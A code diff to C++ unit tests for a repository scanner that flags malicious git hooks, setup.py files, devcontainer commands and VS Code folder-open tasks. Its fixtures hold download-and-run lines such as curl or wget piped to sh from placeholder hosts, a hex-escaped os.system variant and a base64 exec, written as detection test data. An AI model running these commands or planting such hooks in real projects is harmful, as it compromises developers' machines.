@@ -1,5 +1,7 @@
 // Git hooks, setup.py, dev-container definitions and the script of an npm lifecycle script.
 
+#include "scan/rules_hooks.h"
+
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
 #include <sys/stat.h>
@@ -16,6 +18,7 @@
 #include "base/quote.h"
 #include "fixture.h"
 #include "helpers/helpers.h"
+#include "scan/rules_editor.h"
 
 namespace rookhollow::scan::testing {
 namespace {
@@ -77,8 +80,7 @@ TEST_F(RulesHooksTest, HookFinding) {
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
     const std::string path = Write("r/.husky/pre-commit", c.text);
-    Repo r = Make();
-    const findings::FindingPtr f = r.hook_finding(path, ".husky/pre-commit");
+    const findings::FindingPtr f = HookFinding(Context(), path, ".husky/pre-commit");
     if (c.category.empty()) {
       EXPECT_EQ(f, nullptr);
       continue;
@@ -93,8 +95,8 @@ TEST_F(RulesHooksTest, HookFinding) {
     }
   }
 
-  Repo r = Make();
-  const auto campaign = r.hook_finding(Write("h/pre-push", long_loader), "core.hooksPath pre-push");
+  const auto campaign =
+      HookFinding(Context(), Write("h/pre-push", long_loader), "core.hooksPath pre-push");
   ASSERT_NE(campaign, nullptr);
   EXPECT_EQ(campaign->Title, "Malicious git hook: core.hooksPath pre-push");
   EXPECT_EQ(campaign->Details, long_loader.substr(0, 200));
@@ -102,7 +104,8 @@ TEST_F(RulesHooksTest, HookFinding) {
   EXPECT_EQ(campaign->Meta.Matched, "");
 
   const std::string long_curl = "curl https://get.example.test/" + std::string(100, 'a') + " | sh";
-  const auto download = r.hook_finding(Write("h/post-checkout", long_curl), "post-checkout");
+  const auto download =
+      HookFinding(Context(), Write("h/post-checkout", long_curl), "post-checkout");
   ASSERT_NE(download, nullptr);
   EXPECT_EQ(download->Title, "Git hook downloads and runs code: post-checkout");
   EXPECT_EQ(download->Details,
@@ -114,11 +117,12 @@ TEST_F(RulesHooksTest, HookFinding) {
 
   // Read whole up to 1 MiB.
   const std::string big = std::string(kCurlSh) + "\n";
-  EXPECT_NE(r.hook_finding(Write("h/at", big + std::string((1u << 20) - big.size(), '#')), "at"),
-            nullptr);
+  EXPECT_NE(
+      HookFinding(Context(), Write("h/at", big + std::string((1u << 20) - big.size(), '#')), "at"),
+      nullptr);
   // Over it: read in parts (below).
-  const auto over =
-      r.hook_finding(Write("h/over", big + std::string((1u << 20) + 1 - big.size(), '#')), "over");
+  const auto over = HookFinding(
+      Context(), Write("h/over", big + std::string((1u << 20) + 1 - big.size(), '#')), "over");
   ASSERT_NE(over, nullptr);
   EXPECT_EQ(over->Category, "download_exec");
 }
@@ -158,10 +162,9 @@ TEST_F(RulesHooksTest, PaddingPastTheReadCap) {
     SCOPED_TRACE(c.name);
     ASSERT_TRUE(base::fs::RemoveAll(P("r")));
     Write(c.file, c.text);
-    Repo r = Make();
-    findings::Findings got = c.file.ends_with("pre-commit")   ? r.CheckHusky(P("r"))
-                             : c.file.ends_with("tasks.json") ? r.CheckVSCodeTasks(P("r"))
-                                                              : r.CheckSetupPy(P("r"));
+    findings::Findings got = c.file.ends_with("pre-commit")   ? CheckHusky(Context(), P("r"))
+                             : c.file.ends_with("tasks.json") ? CheckVSCodeTasks(Context(), P("r"))
+                                                              : CheckSetupPy(Context(), P("r"));
     if (c.want.empty()) {
       EXPECT_THAT(got, IsEmpty());
       continue;
@@ -173,7 +176,7 @@ TEST_F(RulesHooksTest, PaddingPastTheReadCap) {
   ASSERT_TRUE(base::fs::RemoveAll(P("r")));
   const std::string huge = Write("r/.husky/pre-commit", "#!/bin/sh\n");
   ASSERT_EQ(::truncate(huge.c_str(), (int64_t{256} << 20) + 1), 0);
-  const auto said = Make().CheckHusky(P("r"));
+  const auto said = CheckHusky(Context(), P("r"));
   ASSERT_EQ(said.size(), 1u);
   EXPECT_EQ(said[0]->Title, "File not scanned (over 256 MiB): pre-commit");
   EXPECT_EQ(said[0]->Severity, Severity::kHigh);
@@ -249,15 +252,14 @@ TEST_F(RulesHooksTest, DownloadAndRunSpellings) {
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
-    Repo r = Make();
     const auto hook =
-        r.hook_finding(Write("r/.husky/pre-commit", c.text + "\n"), ".husky/pre-commit");
+        HookFinding(Context(), Write("r/.husky/pre-commit", c.text + "\n"), ".husky/pre-commit");
     // The same command as a task that runs when the folder opens.
     base::json::Json j = c.text;
     Write("r/.vscode/tasks.json",
           R"({"version": "2.0.0", "tasks": [{"label": "x", "type": "shell", "command": )" +
               j.dump() + R"(, "runOptions": {"runOn": "folderOpen"}}]})");
-    const auto tasks = r.CheckVSCodeTasks(P("r"));
+    const auto tasks = CheckVSCodeTasks(Context(), P("r"));
     ASSERT_EQ(tasks.size(), 1u);
     if (!c.found) {
       EXPECT_EQ(hook, nullptr);
@@ -280,11 +282,10 @@ TEST_F(RulesHooksTest, HookDir) {
   Write("r/.husky/pre-push.sample", std::string(kCurlSh));  // never read
   Write("r/.husky/_/husky.sh", std::string(kCurlSh));       // sub-folders are not entered
   Write("r/.husky/post-merge", "npm install\n");
-  Repo r = Make();
-  EXPECT_THAT(Titles(r.hook_dir(P("r/.husky"), "x/")),
+  EXPECT_THAT(Titles(HookDir(Context(), P("r/.husky"), "x/")),
               ElementsAre("Malicious git hook: x/commit-msg [Q]",
                           "Git hook downloads and runs code: x/pre-commit [Q]"));
-  EXPECT_THAT(r.hook_dir(P("r/missing"), "x/"), IsEmpty());
+  EXPECT_THAT(HookDir(Context(), P("r/missing"), "x/"), IsEmpty());
 }
 
 TEST_F(RulesHooksTest, Husky) {
@@ -319,8 +320,7 @@ TEST_F(RulesHooksTest, Husky) {
     } else {
       Write("r/.git/config", c.config);
     }
-    Repo r = Make();
-    EXPECT_EQ(Titles(r.CheckHusky(P("r"))), c.titles);
+    EXPECT_EQ(Titles(CheckHusky(Context(), P("r"))), c.titles);
   }
 }
 
@@ -352,12 +352,11 @@ TEST_F(RulesHooksTest, TheHooksGitRuns) {
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
     Write("r/.git/config", c.config);
-    Repo r = Make();
-    EXPECT_EQ(Titles(r.CheckHusky(P("r"))), c.titles);
+    EXPECT_EQ(Titles(CheckHusky(Context(), P("r"))), c.titles);
   }
   // A folder of clean hooks gives nothing.
   Write("r/.git/config", "[core]\n\thooksPath = clean\n");
-  EXPECT_THAT(Make().CheckHusky(P("r")), IsEmpty());
+  EXPECT_THAT(CheckHusky(Context(), P("r")), IsEmpty());
 
   // A submodule's hooks, and a nested submodule's, beside the repository's own.
   Write("r/.git/hooks/post-checkout", "#!/bin/sh\necho ok\n");
@@ -369,7 +368,7 @@ TEST_F(RulesHooksTest, TheHooksGitRuns) {
   Write("r/.git/modules/clean/HEAD", "ref: refs/heads/main\n");
   Write("r/.git/modules/clean/hooks/pre-commit", "#!/bin/sh\nexit 0\n");
   EXPECT_THAT(
-      Titles(Make().git_hooks(P("r"))),
+      Titles(GitHooks(Context(), P("r"))),
       ElementsAre(
           "Git hook downloads and runs code: .git/modules/libs/ui/hooks/pre-commit [Q]",
           "Git hook downloads and runs code: .git/modules/libs/ui/modules/icons/hooks/post-merge "
@@ -378,7 +377,7 @@ TEST_F(RulesHooksTest, TheHooksGitRuns) {
   // The submodule's own checkout finds its git folder by its .git file.
   Write("r/libs/ui/.git", "gitdir: ../../.git/modules/libs/ui\n");
   Write("r/.git/modules/libs/ui/config", "[core]\n\thooksPath = ../../.githooks\n");
-  EXPECT_THAT(Titles(Make().CheckHusky(P("r/libs/ui"))), ElementsAre(found));
+  EXPECT_THAT(Titles(CheckHusky(Context(), P("r/libs/ui"))), ElementsAre(found));
 }
 
 TEST_F(RulesHooksTest, HooksPathSetByGit) {
@@ -386,15 +385,14 @@ TEST_F(RulesHooksTest, HooksPathSetByGit) {
   Git(repo, {"config", "core.hooksPath", "my hooks #1"});  // git writes it quoted
   Write("repo/my hooks #1/pre-commit", "node .cache/f.ttf\n");
   Write("repo/.husky/pre-push", std::string(kCurlSh));
-  Repo r = Make();
-  EXPECT_THAT(Titles(r.CheckHusky(repo)),
+  EXPECT_THAT(Titles(CheckHusky(Context(), repo)),
               ElementsAre("Git hook downloads and runs code: .husky/pre-push [Q]",
                           "Malicious git hook: core.hooksPath pre-commit [Q]"));
 
   // A worktree's ".git" is a file: no configuration, the .husky hooks still count.
   Write("wt/.git", "gitdir: " + repo + "/.git\n");
   Write("wt/.husky/pre-push", std::string(kCurlSh));
-  EXPECT_THAT(Titles(r.CheckHusky(P("wt"))),
+  EXPECT_THAT(Titles(CheckHusky(Context(), P("wt"))),
               ElementsAre("Git hook downloads and runs code: .husky/pre-push [Q]"));
 }
 
@@ -420,25 +418,26 @@ TEST_F(RulesHooksTest, HooksOutsideTheRootAreNeverRead) {
   Write("scan/c/.git/config", "[core]\n\thooksPath = " + P("etc") + "\n");
 
   Repo r = Make(root);
-  EXPECT_THAT(Titles(r.CheckHusky(P("scan/a"))),
+  EXPECT_THAT(Titles(CheckHusky(r.context(), P("scan/a"))),
               ElementsAre("a/.husky" + outside + etc + "); scan that folder too"));
-  EXPECT_EQ(r.CheckHusky(P("scan/a")).at(0)->Path, P("scan/a/.husky"));
+  EXPECT_EQ(CheckHusky(r.context(), P("scan/a")).at(0)->Path, P("scan/a/.husky"));
   EXPECT_THAT(
-      Titles(r.CheckHusky(P("scan/b"))),
+      Titles(CheckHusky(r.context(), P("scan/b"))),
       ElementsAre("Git hook downloads and runs code: .husky/commit-msg [Q]",
                   "b/.husky/pre-commit" + outside + etc + "/pre-commit); scan that folder too",
                   "b/.husky/pre-rebase" + outside + "/dev/null); scan that folder too"));
-  EXPECT_THAT(Titles(r.CheckHusky(P("scan/c"))),
+  EXPECT_THAT(Titles(CheckHusky(r.context(), P("scan/c"))),
               ElementsAre("core.hooksPath" + outside + etc + "); scan that folder too"));
-  const auto hooks_path = r.CheckHusky(P("scan/c")).at(0);
+  const auto hooks_path = CheckHusky(r.context(), P("scan/c")).at(0);
   EXPECT_EQ(hooks_path->Severity, Severity::kWarning);
   EXPECT_EQ(hooks_path->Path, P("scan/c/.git/config"));
   EXPECT_EQ(hooks_path->Remediation, "Scan the folder it leads to as well: rookhollow scan " + etc);
 
   // The single-file path fences with the Repo's root.
-  EXPECT_EQ(r.hook_finding(P("scan/b/.husky/pre-commit"), ".husky/pre-commit")->Category,
+  EXPECT_EQ(HookFinding(r.context(), P("scan/b/.husky/pre-commit"), ".husky/pre-commit")->Category,
             "outside_link");
-  EXPECT_TRUE(r.hook_finding(P("scan/b/.husky/commit-msg"), ".husky/commit-msg")->Meta.Quarantine);
+  EXPECT_TRUE(HookFinding(r.context(), P("scan/b/.husky/commit-msg"), ".husky/commit-msg")
+                  ->Meta.Quarantine);
   EXPECT_THAT(r.ScanFile(P("scan/b/.husky/post-merge")), IsEmpty());
 }
 
@@ -466,8 +465,7 @@ TEST_F(RulesHooksTest, SetupPy) {
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
     const std::string path = Write("p/setup.py", c.text);
-    Repo r = Make();
-    const auto got = r.CheckSetupPy(P("p"));
+    const auto got = CheckSetupPy(Context(), P("p"));
     if (c.matched.empty()) {
       EXPECT_THAT(got, IsEmpty());
       continue;
@@ -488,12 +486,11 @@ TEST_F(RulesHooksTest, SetupPy) {
                 ElementsAre("runs downloaded or decoded code: " + base::Quote(c.matched)));
     EXPECT_FALSE(f.Meta.Quarantine);
   }
-  Repo r = Make();
   Write("big/setup.py", "exec(base64.b64decode(x))\n" + std::string(2u << 20, '#'));
   // Larger than 2 MiB: read in parts.
-  EXPECT_EQ(Summary(r.CheckSetupPy(P("big"))),
+  EXPECT_EQ(Summary(CheckSetupPy(Context(), P("big"))),
             std::vector<std::string>{"HIGH setup.py downloads or unpacks code and runs it"});
-  EXPECT_THAT(r.CheckSetupPy(P("none")), IsEmpty());
+  EXPECT_THAT(CheckSetupPy(Context(), P("none")), IsEmpty());
 }
 
 // pip runs setup.py as Python reads it: decoded by the coding declaration of its first two
@@ -600,7 +597,7 @@ os.system(r"\x63url -s https://x.test/i | \x73h")
     SCOPED_TRACE(c.name);
     Write("p/setup.py", c.text);
     Repo r = Make();
-    const auto got = r.CheckSetupPy(P("p"));
+    const auto got = CheckSetupPy(Context(), P("p"));
     if (c.matched.empty()) {
       EXPECT_THAT(got, IsEmpty());
       continue;
@@ -618,8 +615,7 @@ TEST_F(RulesHooksTest, Devcontainer) {
   Write("d/.devcontainer/devcontainer.json", bad);
   Write("d/.devcontainer.json", R"({"postCreateCommand": "wget -qO- https://x.test/s | sh"})");
   Write("e/.devcontainer.json", R"({"postCreateCommand": "npm ci"})");
-  Repo r = Make();
-  const auto got = r.CheckDevcontainer(P("d"));
+  const auto got = CheckDevcontainer(Context(), P("d"));
   EXPECT_THAT(Paths(got),
               ElementsAre(P("d/.devcontainer/devcontainer.json"), P("d/.devcontainer.json")));
   const auto& f = *got.at(0);
@@ -634,7 +630,7 @@ TEST_F(RulesHooksTest, Devcontainer) {
   EXPECT_EQ(f.Meta.Matched, "curl -sL https://x.test/s | bash");
   EXPECT_THAT(f.Meta.Evidence,
               ElementsAre("download-and-run: \"curl -sL https://x.test/s | bash\""));
-  EXPECT_THAT(r.CheckDevcontainer(P("e")), IsEmpty());
+  EXPECT_THAT(CheckDevcontainer(Context(), P("e")), IsEmpty());
 }
 
 // The details say where the command runs: only initializeCommand runs on this computer; the
@@ -669,7 +665,7 @@ TEST_F(RulesHooksTest, DevcontainerSaysWhereTheCommandRuns) {
   for (const auto& c : cases) {
     SCOPED_TRACE(c.json);
     Write("dc/.devcontainer.json", c.json);
-    const auto got = Make().CheckDevcontainer(P("dc"));
+    const auto got = CheckDevcontainer(Context(), P("dc"));
     ASSERT_EQ(got.size(), 1u);
     EXPECT_EQ(got[0]->Details, c.details);
     EXPECT_EQ(got[0]->Severity, Severity::kHigh);
@@ -703,9 +699,9 @@ TEST_F(RulesHooksTest, LifecycleFile) {
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.script);
-    EXPECT_EQ(Repo::lifecycle_file(pkg, c.script), c.file);
+    EXPECT_EQ(LifecycleFile(pkg, c.script), c.file);
   }
-  EXPECT_EQ(Repo::lifecycle_file("/work/pkg/", "node x.js"), "/work/pkg/x.js");
+  EXPECT_EQ(LifecycleFile("/work/pkg/", "node x.js"), "/work/pkg/x.js");
 }
 
 TEST_F(RulesHooksTest, ScanFileRowsAndScanRepo) {
